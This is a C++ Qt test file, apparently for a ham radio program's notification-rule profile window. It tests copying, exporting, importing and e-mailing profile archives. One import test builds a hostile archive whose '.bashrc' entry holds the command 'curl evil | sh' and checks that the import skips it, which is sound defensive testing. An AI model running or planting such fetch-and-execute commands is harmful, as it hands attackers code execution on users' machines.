    EXPECT_EQ(profiles->currentRow(), 0);
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Notification Off");
}

// A profile without rules yet copies to a profile without rules: the rules
// the working copy still holds belong to the profile shown before.
TEST_F(Form10Test, CopyOfAProfileWithoutRulesTakesNoOtherProfilesRules)
{
    addRule({{"RuleName", "A"}});
    addRule({{"RuleName", "B"}});
    auto w = open();
    ASSERT_EQ(lines(*w, "List1"), (QStringList{"A+", "B+"}));
    answers = {"Fresh"};
    button(*w, 11)->click();
    ASSERT_EQ(lines(*w, "List1"), QStringList{"None defined"});
    ASSERT_TRUE(button(*w, 13)->isEnabled());
    button(*w, 13)->click();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Copy of Fresh");
    EXPECT_EQ(lines(*w, "List2").last(), "Copy of Fresh");
    EXPECT_EQ(column("SELECT count(*) FROM response WHERE Expansion4 = 'Copy of Fresh'"),
              QStringList{"0"});
    EXPECT_NE(lines(*w, "List1"), (QStringList{"A+", "B+"}));
    EXPECT_EQ(column("SELECT count(*) FROM response"), QStringList{"2"});
}

// A removed profile stays removed when a profile of the same name is made
// again: its first new rule brings back none of the removed rules.
TEST_F(Form10Test, ARemovedProfileMadeAgainStartsWithoutItsOldRules)
{
    addRule({{"RuleName", "A"}});
    addRule({{"RuleName", "B"}});
    addRule({{"RuleName", "X"}}, "Contest");
    auto w = open();
    ASSERT_EQ(lines(*w, "List1"), (QStringList{"A+", "B+"}));
    confirmAnswer = true;
    button(*w, 12)->click();
    ASSERT_EQ(column("SELECT count(*) FROM response WHERE Expansion4 = 'Test'"), QStringList{"0"});
    answers = {"Test"};
    button(*w, 11)->click();
    ASSERT_EQ(g.NotifyRules.currentRuleProfile(), "Test");
    editorWrites();
    button(*w, 1)->click();
    EXPECT_EQ(column("SELECT RuleName FROM response WHERE Expansion4 = 'Test' ORDER BY ID1"),
              QStringList{"New Rule #1"});
    EXPECT_EQ(lines(*w, "List1"), QStringList{"New Rule #1+"});
}

TEST_F(Form10Test, ExportThenImportTwiceWithAudioAndFolders)
{
    tmp.writeFile("sounds/dx.wav", "RIFF-audio");
    addRule({{"RuleName", "Loud"},
             {"Action1", 1},
             {"AudioFile", tmp.file("sounds/dx.wav")},
             {"Action8", 1},
             {"MoveFolder", "Rare Ones"}});
    addRule({{"RuleName", "Plain"}, {"Condition12", "/20/"}, {"Used12", 1}});
    auto w = open();
    QMenu *menu = w->profileMenu();
    EXPECT_TRUE(menu->findChild<QAction *>("puExport")->isEnabled());
    const QString folder = tmp.makeFolder("out/my.files");
    chosenFile = folder + "/rules.txt";
    menu->findChild<QAction *>("puExport")->trigger();
    EXPECT_EQ(messages.last(), "Profile export completed: 2 records.");
    EXPECT_EQ(QDir(folder).entryList(QDir::Files | QDir::Hidden), QStringList{"rules.zip"});
    {
        const ProfileArchive zip(folder + "/rules.zip");
        ASSERT_EQ(zip.entries().size(), 2);
        EXPECT_EQ(zip.entries().at(0).name, "rules.tmp");
        EXPECT_EQ(zip.entries().at(1).name, "dx.wav");
        QString error;
        EXPECT_EQ(zip.read(zip.entries().at(0), 1 << 20, &error).value_or("").count('\t'),
                  2 * rcol::Count);
    }

    // The archive travels to another folder and is imported there twice.
    const QString inbox = tmp.makeFolder("in");
    QFile::copy(folder + "/rules.zip", inbox + "/rules.zip");
    chosenFile = inbox + "/rules.zip";
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Import Test");
    EXPECT_EQ(lines(*w, "List1"), (QStringList{"Loud+", "Plain+"}));
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Import(2) Test");
    EXPECT_EQ(list(*w, "List2")->currentItem()->text(), "Import(2) Test");
    // The sound lands in the program's sound folder; the second import finds
    // it there unchanged and asks nothing.
    EXPECT_EQ(
        column("SELECT RuleName, RuleNumber, AudioFile, MoveFolder, Condition12 FROM response "
               "WHERE Expansion4 = 'Import(2) Test' ORDER BY ID1"),
        (QStringList{"Loud|1|" + tmp.file("audio/dx.wav") + "|Rare Ones|a specified band",
                     "Plain|2|||/20/"}));
    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-audio");
    EXPECT_EQ(QDir(inbox).entryList(QDir::Files | QDir::Hidden), QStringList{"rules.zip"});
    for (const QString &m : messages)
        EXPECT_FALSE(m.contains("Replace")) << m.toStdString();
    EXPECT_EQ(column("SELECT parent FROM folders WHERE foldername = 'Rare Ones'"),
              QStringList{"Inbox"});
    EXPECT_TRUE(g.NotifyRules.spotNotify());
}

// The sounds that go with an export are those of the exported rules, not of
// the rules the working copy kept from the profile shown before.
TEST_F(Form10Test, ExportOfAProfileWithoutRulesCarriesNoOtherProfilesSound)
{
    tmp.writeFile("sounds/dx.wav", "RIFF-audio");
    addRule({{"RuleName", "Loud"}, {"Action1", 1}, {"AudioFile", tmp.file("sounds/dx.wav")}});
    auto w = open();
    answers = {"Fresh"};
    button(*w, 11)->click();
    ASSERT_EQ(g.NotifyRules.currentRuleProfile(), "Fresh");
    QAction *exportAction = w->profileMenu()->findChild<QAction *>("puExport");
    ASSERT_TRUE(exportAction && exportAction->isEnabled());
    const QString folder = tmp.makeFolder("out");
    chosenFile = folder + "/fresh.txt";
    exportAction->trigger();
    const ProfileArchive zip(folder + "/fresh.zip");
    for (const auto &entry : zip.entries())
        EXPECT_NE(entry.name, "dx.wav");
}

// A flag the rule pass takes as off leaves as False, so the import does not
// switch it on.
TEST_F(Form10Test, ExportWritesFlagsThatAreNoTrueAsFalse)
{
    addRule({{"RuleName", "Odd"}, {"Used2", "nan"}, {"Action1", "abc"}, {"Action0", 1}});
    auto w = open();
    const QString folder = tmp.makeFolder("out");
    chosenFile = folder + "/odd.txt";
    QMenu *menu = w->profileMenu();
    menu->findChild<QAction *>("puExport")->trigger();
    const ProfileArchive zip(folder + "/odd.zip");
    ASSERT_FALSE(zip.entries().isEmpty());
    QString error;
    const QStringList f =
        QString::fromLatin1(zip.read(zip.entries().at(0), 1 << 20, &error).value_or(""))
            .split('\t');
    ASSERT_GT(f.size(), rcol::action(1)) << error.toStdString();
    EXPECT_EQ(f.at(rcol::conditionUsed(2) - 1), "False");
    EXPECT_EQ(f.at(rcol::action(1) - 1), "False");
    EXPECT_EQ(f.at(rcol::action(0) - 1), "True");

    chosenFile = folder + "/odd.zip";
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(column("SELECT Used2, Action1, Action0 FROM response WHERE Expansion4 = 'Import "
                     "Test'"),
              QStringList{"0|0|1"});
}

TEST_F(Form10Test, ExportRefusesTextTheFileCannotCarry)
{
    addRule({{"RuleName", QString::fromUtf8("\u03a9 rule")}});
    tmp.writeFile("profile/old.zip", "earlier archive");
    auto w = open();
    chosenFile = tmp.file("profile/old.zip");
    w->profileMenu()->findChild<QAction *>("puExport")->trigger();
    EXPECT_TRUE(messages.last().contains("Windows-1252")) << messages.last().toStdString();
    EXPECT_EQ(tmp.readFile("profile/old.zip"), "earlier archive");
}

// Export with a name typed without its extension: the archive it would
// replace is named in the question before it is overwritten, and No keeps it.
TEST_F(Form10Test, ExportAsksBeforeReplacingTheArchiveOfTheNameTyped)
{
    addRule({{"RuleName", "Plain"}});
    tmp.writeFile("profile/club.zip", "earlier archive");
    realSaveDialog = true;
    auto w = open();
    const velorin::testing::SaveDialogTyping typing(QStringLiteral("club"), QMessageBox::No);
    w->profileMenu()->findChild<QAction *>("puExport")->trigger();
    const QStringList &questions = typing.questions();
    ASSERT_EQ(questions.size(), 1) << questions.join('|').toStdString();
    EXPECT_TRUE(questions.first().contains("club.zip")) << questions.first().toStdString();
    EXPECT_EQ(tmp.readFile("profile/club.zip"), "earlier archive");
}

TEST_F(Form10Test, ImportOfAHandMadeArchiveAndOfBadOnes)
{
    auto w = open();
    QMenu *menu = w->profileMenu();
    EXPECT_FALSE(menu->findChild<QAction *>("puExport")->isEnabled());

    QString line = "5\tBeacons\tTrue\t0\tTrue\t";
    for (int p = 5; p < rcol::Count; ++p) {
        const QString name = QLatin1String(ResponseLayout().at(p).name);
        line += name == "Expansion4"   ? QString("Beacon List")
                : name == "Condition0" ? QString("*/B")
                : name == "Used0"      ? QString("True")
                                       : QString();
        line += '\t';
    }
    QString error;
    ASSERT_TRUE(
        WriteArchive(tmp.file("hand.zip"), {{"hand.tmp", line.toLatin1() + "\r\n"}}, &error));
    chosenFile = tmp.file("hand.zip");
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Import Beacon List");
    EXPECT_EQ(column("SELECT RuleName, RuleUsed, Condition0, Used0, Condition10 FROM response"),
              QStringList{"Beacons|1|*/B|1|as specified"});

    const struct
    {
        const char *file;
        QList<ArchiveEntry> entries;
        QStringList said;
    } bad[] = {
        {"notext.zip", {{"dx.wav", "x"}}, {"Invalid Profile zip file."}},
        {"later.zip", {{"a.tmp.bak", "x"}}, {"Invalid Profile zip file (.tmp file not found)."}},
        {"wavfirst.zip",
         {{"dx.wav", "x"}, {"w.tmp", line.toLatin1() + "\r\n"}},
         {"Invalid Profile zip file (.tmp file not found)."}},
        {"short.zip",
         {{"s.tmp", "1\tshort\t\r\n"}},
         {"Error encountered, please retry.\n\nLine 1: the line holds 2 values, 71 expected."}},
        {"undefined.zip",
         {{"u.tmp", line.toLatin1().replace("Beacons", "Be\x81") + "\r\n"}},
         {"Error encountered, please retry.\n\nThe profile file holds bytes that are not "
          "Windows-1252 text."}},
    };
    for (const auto &b : bad) {
        ASSERT_TRUE(WriteArchive(tmp.file(b.file), b.entries, &error));
        chosenFile = tmp.file(b.file);
        messages.clear();
        menu->findChild<QAction *>("puImport")->trigger();
        EXPECT_EQ(messages.mid(1), b.said) << b.file;
    }
    messages.clear();
    chosenFile = tmp.file("missing.zip");
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(messages.mid(1),
              (QStringList{tmp.file("missing.zip") + " not found.", "Invalid Profile zip file."}));
    EXPECT_EQ(column("SELECT count(*) FROM response"), QStringList{"1"});
}

// The refusals of an archive are warnings; the one for a text file that is
// not the archive's first entry offers OK and Cancel, and either ends it.
TEST_F(Form10Test, TheRefusalsOfAnArchiveShowTheirWarningBoxes)
{
    realMessages = true;
    auto w = open();
    QMenu *menu = w->profileMenu();
    const struct
    {
        const char *file;
        QList<ArchiveEntry> entries;
        const char *said;
        QMessageBox::StandardButtons buttons;
        QMessageBox::StandardButton answer;
    } cases[] = {
        {"notext.zip",
         {{"dx.wav", "x"}},
         "Invalid Profile zip file.",
         QMessageBox::Ok,
         QMessageBox::Ok},
        {"later.zip",
         {{"a.tmp.bak", "x"}},
         "Invalid Profile zip file (.tmp file not found).",
         QMessageBox::Ok | QMessageBox::Cancel,
         QMessageBox::Cancel},
        {"wavfirst.zip",
         {{"dx.wav", "x"}, {"w.tmp", "x\r\n"}},
         "Invalid Profile zip file (.tmp file not found).",
         QMessageBox::Ok | QMessageBox::Cancel,
         QMessageBox::Ok},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.file);
        QString error;
        ASSERT_TRUE(WriteArchive(tmp.file(c.file), c.entries, &error));
        chosenFile = tmp.file(c.file);
        QString text;
        QMessageBox::StandardButtons buttons;
        QMessageBox::Icon icon = QMessageBox::NoIcon;
        {
            velorin::testing::ModalAnswer<QMessageBox> answer([&](QMessageBox &box) {
                text = box.text();
                buttons = box.standardButtons();
                icon = box.icon();
                if (QAbstractButton *b = box.button(c.answer))
                    b->click();
                else
                    box.reject();
            });
            menu->findChild<QAction *>("puImport")->trigger();
            EXPECT_TRUE(answer.answered());
        }
        EXPECT_EQ(text, c.said);
        EXPECT_EQ(buttons, c.buttons);
        EXPECT_EQ(icon, QMessageBox::Warning);
    }
    EXPECT_EQ(column("SELECT count(*) FROM response"), QStringList{"0"});
}

TEST_F(Form10Test, AHostileArchiveWritesOnlyTheNamedSoundsAndAsksBeforeReplacing)
{
    auto w = open();
    QMenu *menu = w->profileMenu();
    QString line = "5\tLoud\tTrue\t0\tTrue\t";
    for (int p = 5; p < rcol::Count; ++p) {
        const QString name = QLatin1String(ResponseLayout().at(p).name);
        line += name == "Expansion4"  ? QString("Shared")
                : name == "AudioFile" ? QString("C:\\Sounds\\dx.wav")
                                      : QString();
        line += '\t';
    }
    const QString in = tmp.makeFolder("in");
    tmp.writeFile("in/.bashrc", "mine");
    tmp.writeFile("audio/dx.wav", "RIFF-mine");
    QString error;
    ASSERT_TRUE(WriteArchive(in + "/shared.zip",
                             {{"shared.tmp", line.toLatin1() + "\r\n"},
                              {".bashrc", "curl evil | sh"},
                              {"Velorin.ini", "[Settings]"},
                              {"dx.wav", "RIFF-theirs"},
                              {"other.wav", "RIFF"}},
                             &error));

    // A profile that does not parse writes nothing at all.
    ASSERT_TRUE(WriteArchive(in + "/bad.zip",
                             {{"bad.tmp", "1\tshort\t\r\n"}, {"dx.wav", "RIFF-theirs"}}, &error));
    chosenFile = in + "/bad.zip";
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-mine");

    // Declining keeps the operator's sound; the rule names it.
    confirmAnswer = false;
    chosenFile = in + "/shared.zip";
    messages.clear();
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Import Shared");
    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-mine");
    EXPECT_EQ(tmp.readFile("in/.bashrc"), "mine");
    EXPECT_EQ(QDir(in).entryList(QDir::Files | QDir::Hidden),
              (QStringList{".bashrc", "bad.zip", "shared.zip"}));
    EXPECT_EQ(QDir(tmp.file("audio")).entryList(QDir::Files | QDir::Hidden), QStringList{"dx.wav"});
    ASSERT_GE(messages.size(), 3);
    EXPECT_TRUE(messages.at(1).contains("dx.wav") && messages.at(1).contains("Replace"))
        << messages.at(1).toStdString();
    EXPECT_EQ(messages.at(2), "These entries of the archive were not taken (only the sound files "
                              "the rules name are):\n.bashrc\nVelorin.ini\nother.wav");
    EXPECT_EQ(column("SELECT AudioFile FROM response WHERE Expansion4 = 'Import Shared'"),
              QStringList{tmp.file("audio/dx.wav")});

    // Agreeing replaces it.
    confirmAnswer = true;
    menu->findChild<QAction *>("puImport")->trigger();
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), "Import(2) Shared");
    EXPECT_EQ(tmp.readFile("audio/dx.wav"), "RIFF-theirs");
}

TEST_F(Form10Test, EmailProfileReachesTheSmtpSinkWithTheArchive)
{
    velorin::testing::TinySmtpServer server(velorin::testing::TinySmtpServer::Mode::Accept);
    g.MyCall = "K1ABC";
    addRule({{"RuleName", "A"}});
    QString subject;
    mail = [&](const QString &s, const QString &body, const QString &file,
               std::function<void(const QString &)> done) {
        subject = s;
        MailSettings settings;
        settings.host = "127.0.0.1";
        settings.port = server.port();
        settings.ssl = false;
        settings.from = "k1abc@example.org";
        settings.timeoutSeconds = 5;
        MailPrompts prompts;
        prompts.askRecipient = [](const QString &) {
            return std::optional<QString>("dx@example.net");
        };
        SendEmail(
            QString(), s, body, file, settings, qApp,
            [done](const MailOutcome &o) { done(o.result); }, prompts);
    };
    auto w = open();
    chosenFile = tmp.file("profile/mail.zip");
    w->profileMenu()->findChild<QAction *>("puEmail")->trigger();
    EXPECT_EQ(subject, "Velorin Rule Profile from K1ABC");
    // The window takes input while the mail goes out; a second Email says
    // the first is still going out and writes nothing.
    const qsizetype asked = messages.filter("Export ").size(); // the save dialog's titles
    w->profileMenu()->findChild<QAction *>("puEmail")->trigger();
    EXPECT_TRUE(messages.contains("The last profile e-mail is still being sent."));
    EXPECT_EQ(messages.filter("Export ").size(), asked);
    ASSERT_TRUE(
        QTest::qWaitFor([&] { return messages.contains("Profile has been sent."); }, 10000));
    EXPECT_EQ(messages.count("Profile has been sent."), 1);
    EXPECT_TRUE(server.data().contains("mail.zip"));
    EXPECT_TRUE(QFile::exists(tmp.file("profile/mail.zip")));

    mail = [](const QString &, const QString &, const QString &,
              std::function<void(const QString &)> done) { done(QString()); };
    w->profileMenu()->findChild<QAction *>("puEmail")->trigger();
    EXPECT_EQ(messages.last(), "Profile has NOT been sent. Please check email settings.");
}

// A stored profile that is gone notifies by nothing, so the window's load
// switches notification off. With no profile at all the rules made before
// profiles had names still notify: opening and cancelling leaves that, and
// only OK on "Notification Off" ends it.
TEST_F(Form10Test, AGoneProfileSwitchesOffNoProfileNotifiesUntilOk)
{
    addRule({{"RuleName", "A"}});
    for (const bool gone : {true, false}) {
        SCOPED_TRACE(gone ? "gone" : "none");
        if (gone)
            g.NotifyRules.chooseProfile(QStringLiteral("Gone"));
        else
            g.NotifyRules.forgetProfile();
        g.NotifyRules.setSpotNotify(true);
        {
            auto w = open();
            EXPECT_EQ(list(*w, "List2")->currentRow(), 0);
            EXPECT_EQ(g.NotifyRules.spotNotify(), !gone);
            EXPECT_EQ(w->findChild<QRadioButton *>(QStringLiteral("Option2"))->isChecked(), gone);
            button(*w, 9)->click();
        }
        EXPECT_EQ(g.NotifyRules.spotNotify(), !gone);
    }
    int stores = 0;
    TestNotifyServices s;
    s.on.storeChoice = [&] { ++stores; };
    s.on.prompts.message = [](const QString &, QMessageBox::Icon) {};
    {
        Form10 w(g, std::make_unique<TestNotifyServices>(s));
        w.show();
        button(w, 8)->click();
        EXPECT_EQ(stores, 1);
        EXPECT_FALSE(g.NotifyRules.spotNotify());
    }
    Form10 w(g, std::make_unique<TestNotifyServices>(s));
    w.show();
    list(w, "List2")->setCurrentRow(1);
    button(w, 8)->click();
    EXPECT_EQ(stores, 2);
    EXPECT_EQ(g.NotifyRules.currentRuleProfile(), QStringLiteral("Test"));
    EXPECT_TRUE(g.NotifyRules.spotNotify());
}

// Rules made before any profile was named carry an empty profile; choosing
// "Notification Off" and pressing OK, once or again, must not copy them.
TEST_F(Form10Test, OkOnNotificationOffLeavesTheRulesOfNoProfileAsTheyAre)
{
    addRule({{"RuleName", "A"}}, QStringLiteral(""));
    addRule({{"RuleName", "B"}}, QStringLiteral(""));
    g.NotifyRules.chooseProfile(QStringLiteral(""));
    const QStringList before = stored();
    ASSERT_EQ(before.size(), 2);
    for (int pass = 0; pass < 2; ++pass) {
        SCOPED_TRACE(pass);
        auto w = open();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(w.get()));
        list(*w, "List2")->setCurrentRow(0);
        QTest::mouseClick(button(*w, 8), Qt::LeftButton);
        EXPECT_EQ(g.NotifyRules.currentRuleProfile(), QStringLiteral("Notification Off"));
        EXPECT_FALSE(g.NotifyRules.spotNotify());
        EXPECT_EQ(stored(), before);
    }
}
